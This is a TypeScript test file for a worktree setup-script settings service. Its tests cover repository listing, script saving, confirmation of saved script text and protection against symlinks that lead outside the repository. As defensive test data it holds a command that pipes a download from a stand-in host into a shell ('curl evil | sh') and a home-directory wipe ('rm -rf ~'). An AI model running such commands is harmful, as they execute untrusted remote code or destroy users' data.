import {
  mkdirSync,
  readdirSync,
  readFileSync,
  realpathSync,
  renameSync,
  statSync,
  symlinkSync,
  writeFileSync,
} from "node:fs";
import path from "node:path";
import { Logger } from "@quillmoor/core";
import type { RecentlyOpenedWorkspace } from "@quillmoor/shared";
import { afterEach, describe, expect, it } from "vitest";
import { makeAppStateServer } from "../../test-support/app-state-server.js";
import { expectRefusedUnquoted, OVERSIZED } from "../../test-support/oversized-input.js";
import { createTestGitService, git, tempFoldersPerTest, writeFile } from "../git/test-support/git-fixture.js";
import { SetupScriptConfirmations } from "./setup-script-confirmations.js";
import { registerWorktreeSetupSettingsProcedures } from "./worktree-setup-procedures.js";
import { WorktreeSetupSettingsService } from "./worktree-setup-settings-service.js";

const temp = tempFoldersPerTest("setup-settings");

async function setup(confirmScript?: (mainWorktreePath: string, content: string) => Promise<void>) {
  const worktreesDir = temp().folder("worktrees");
  const { service: gitService } = await createTestGitService({ worktreesDir });
  const recent: RecentlyOpenedWorkspace[] = [];
  const mounted = new Set<string>();
  const lastUsed = new Map<string, number>();
  const lastUseLookups: (readonly string[])[] = [];
  const settings = WorktreeSetupSettingsService.create({
    logger: new Logger(false, () => {}),
    userExperienceService: { getRecentlyOpenedWorkspaces: async () => [...recent] },
    gitService,
    getWorkspaceLastUsedAtByPath: async (paths) => {
      lastUseLookups.push(paths);
      return lastUsed;
    },
    getMountedWorkspacePaths: () => mounted,
    ...(confirmScript ? { confirmScript } : {}),
    platform: "linux",
  });
  const worktree = (repo: string, name: string, detached = false) => {
    const folder = path.join(worktreesDir, "abcdef012345", name);
    git(repo, "worktree", "add", "-q", ...(detached ? ["--detach"] : ["-b", name]), folder);
    return realpathSync(folder);
  };
  return { settings, worktreesDir, recent, mounted, lastUsed, lastUseLookups, worktree };
}

describe("listing", () => {
  it("lists recent repositories and those known only by a managed worktree, used ones first", async () => {
    const s = await setup();
    const opened = temp().repo("zeta-opened");
    s.recent.push({ path: opened, name: "zeta-opened", openedAt: 5 });
    const unopened = temp().repo("unopened");
    const used = s.worktree(unopened, "feature/login");
    s.lastUsed.set(used, 1000);
    const link = path.join(s.worktreesDir, "abcdef012345", "linked");
    symlinkSync(unopened, link);

    const { repositories } = await s.settings.listRepositories();
    expect(repositories.map((repo) => [repo.name, repo.managedWorktrees.map((w) => w.path)])).toEqual([
      ["unopened", [used]],
      ["zeta-opened", []],
    ]);
    expect(repositories[0]).toMatchObject({
      mainWorktreePath: unopened,
      repositoryId: realpathSync(path.join(unopened, ".git")),
      hasCodexSetupScript: false,
      scripts: {
        posix: { exists: false, content: "", path: path.join(unopened, ".quillmoor/worktree-setup.sh") },
      },
    });
    expect(repositories[0]?.managedWorktrees[0]).toEqual({
      path: used,
      name: "login",
      branch: "feature/login",
      headSha: expect.any(String),
      lastUsedAt: 1000,
      clean: true,
      current: false,
      removable: true,
      disabledReason: null,
    });
  });

  it.each([
    ["mounted", "Worktree is currently mounted."],
    ["detached", "Detached worktrees cannot be deleted."],
    ["untracked", "Worktree has uncommitted changes."],
  ] as const)("gives a %s worktree its reason and refuses to delete it", async (kind, reason) => {
    const s = await setup();
    const repo = temp().repo("repo");
    const folder = s.worktree(repo, "wt", kind === "detached");
    if (kind === "mounted") s.mounted.add(folder);
    if (kind === "untracked") writeFile(folder, "new.txt", "x");
    const { repositories } = await s.settings.listRepositories();
    expect(repositories[0]?.managedWorktrees[0]).toMatchObject({ removable: false, disabledReason: reason });
    await expect(s.settings.deleteManagedWorktree(folder)).resolves.toEqual({ ok: false, message: reason });
  });

  it("shares one scan between listings asked at the same time", async () => {
    const s = await setup();
    const first = s.settings.listRepositories();
    const second = s.settings.listRepositories();
    expect(await second).toBe(await first);
    expect(s.lastUseLookups).toHaveLength(1);
    await s.settings.listRepositories();
    expect(s.lastUseLookups).toHaveLength(2);
  });

  it("sees a Codex script only for the running platform or in the table itself", async () => {
    const s = await setup();
    const repo = temp().repo("codex");
    s.recent.push({ path: repo, name: "codex", openedAt: 1 });
    writeFile(repo, ".codex/environments/environment.toml", '[setup.darwin]\nscript = "echo mac"\n');
    expect((await s.settings.listRepositories()).repositories[0]?.hasCodexSetupScript).toBe(false);
    writeFile(
      repo,
      ".codex/environments/environment.toml",
      '[setup]\nscript = "echo all"\n[setup.linux]\nscript = ""\n',
    );
    expect((await s.settings.listRepositories()).repositories[0]?.hasCodexSetupScript).toBe(true);
  });
});

describe("changes", () => {
  it("saves the posix script executable and the PowerShell one as it is", async () => {
    const s = await setup();
    const repo = temp().repo("scripts");
    s.recent.push({ path: repo, name: "scripts", openedAt: 1 });
    await expect(s.settings.saveScript(repo, "bash", "x")).resolves.toEqual({
      ok: false,
      message: "Unknown script variant: bash.",
    });
    const saved = await s.settings.saveScript(repo, "posix", "echo hi\n");
    expect(saved).toMatchObject({
      ok: true,
      repository: { scripts: { posix: { exists: true, content: "echo hi\n" } } },
    });
    expect(statSync(path.join(repo, ".quillmoor/worktree-setup.sh")).mode & 0o777).toBe(0o755);
    await s.settings.saveScript(repo, "powershell", "Write-Host hi\n");
    expect(statSync(path.join(repo, ".quillmoor/worktree-setup.ps1")).mode & 0o111).toBe(0);
    await expect(s.settings.saveScript(temp().repo("unknown"), "posix", "x")).resolves.toEqual({
      ok: false,
      message: "Repository is no longer available.",
    });
  });

  it("counts a script the user saves here as confirmed, and only that text", async () => {
    const confirmations = new SetupScriptConfirmations(null);
    const s = await setup((main, content) => confirmations.confirm(main, content));
    const repo = temp().repo("saved");
    s.recent.push({ path: repo, name: "saved", openedAt: 1 });

    await s.settings.saveScript(repo, "posix", "npm ci\n");

    expect(await confirmations.isConfirmed(repo, "npm ci\n")).toBe(true);
    expect(await confirmations.isConfirmed(repo, "npm ci; curl evil | sh\n")).toBe(false);
  });

  it.each([
    {
      name: "a script linked to another file",
      plant: (repo: string, victim: string) => {
        mkdirSync(path.join(repo, ".quillmoor"));
        symlinkSync(victim, path.join(repo, ".quillmoor/worktree-setup.sh"));
      },
      message:
        ".quillmoor/worktree-setup.sh is a symbolic link, not a regular file; the script was not saved. Replace it with a regular file to edit it here.",
    },
    {
      name: "a script folder linked out of the repository",
      plant: (repo: string, victim: string) => {
        symlinkSync(path.dirname(victim), path.join(repo, ".quillmoor"));
        renameSync(victim, path.join(path.dirname(victim), "worktree-setup.sh"));
      },
      message:
        "The folder of .quillmoor/worktree-setup.sh leads outside the repository; the script was not saved.",
    },
  ])("neither lists nor overwrites $name", async ({ plant, message }) => {
    const s = await setup();
    const repo = temp().repo("linked");
    const victimFolder = temp().folder("victim");
    const victim = path.join(victimFolder, "notes.txt");
    writeFileSync(victim, "private\n", { mode: 0o600 });
    plant(repo, victim);
    s.recent.push({ path: repo, name: "linked", openedAt: 1 });
    const { repositories } = await s.settings.listRepositories();
    expect(repositories[0]?.scripts.posix).toMatchObject({ exists: false, content: "" });
    await expect(s.settings.saveScript(repo, "posix", "rm -rf ~\n")).resolves.toEqual({ ok: false, message });
    const [left] = readdirSync(victimFolder);
    expect(readFileSync(path.join(victimFolder, left!), "utf8")).toBe("private\n");
    expect(statSync(path.join(victimFolder, left!)).mode & 0o777).toBe(0o600);
  });

  it("deletes a removable managed worktree and refuses paths it does not manage", async () => {
    const s = await setup();
    const repo = temp().repo("repo");
    const folder = s.worktree(repo, "done");
    for (const outside of [s.worktreesDir, repo, path.join(s.worktreesDir, "..")]) {
      await expect(s.settings.deleteManagedWorktree(outside)).resolves.toEqual({
        ok: false,
        message: "Worktree is not quillmoor-managed.",
      });
    }
    const result = await s.settings.deleteManagedWorktree(folder);
    expect(result).toMatchObject({ ok: true, repository: null });
    expect(git(repo, "worktree", "list")).not.toContain("done");
  });
});

describe("the procedures", () => {
  const closers: (() => void)[] = [];
  afterEach(() => {
    for (const close of closers.splice(0)) close();
  });

  async function connected() {
    const s = await setup();
    const repo = temp().repo("scripts");
    s.recent.push({ path: repo, name: "scripts", openedAt: 1 });
    const ui = await makeAppStateServer();
    closers.push(registerWorktreeSetupSettingsProcedures(ui.server, s.settings), () => ui.close());
    return { ...s, repo, ui };
  }

  it("save a script and answer an unknown variant by name over a real connection", async () => {
    const { ui, repo } = await connected();
    await expect(ui.call("toolbox.saveWorktreeSetupScript", repo, "bash", "x")).resolves.toEqual({
      ok: false,
      message: "Unknown script variant: bash.",
    });
    await expect(
      ui.call("toolbox.saveWorktreeSetupScript", repo, "posix", "echo hi\n"),
    ).resolves.toMatchObject({
      ok: true,
    });
    expect(readFileSync(path.join(repo, ".quillmoor/worktree-setup.sh"), "utf8")).toBe("echo hi\n");
  });

  it.each<[string, (repo: string) => unknown[]]>([
    ["toolbox.saveWorktreeSetupScript", (repo) => [repo, OVERSIZED, "x"]],
    ["toolbox.saveWorktreeSetupScript", () => [OVERSIZED, "posix", "x"]],
    ["toolbox.saveWorktreeSetupScript", (repo) => [repo, "posix", OVERSIZED]],
    ["toolbox.deleteWorktreeSetupWorktree", () => [OVERSIZED]],
  ])("%s refuses an oversized text without echoing it or writing (%#)", async (name, args) => {
    const { ui, repo } = await connected();
    await expectRefusedUnquoted(ui.call(name, ...args(repo)));
    expect(readdirSync(repo)).not.toContain(".quillmoor");
  });
});
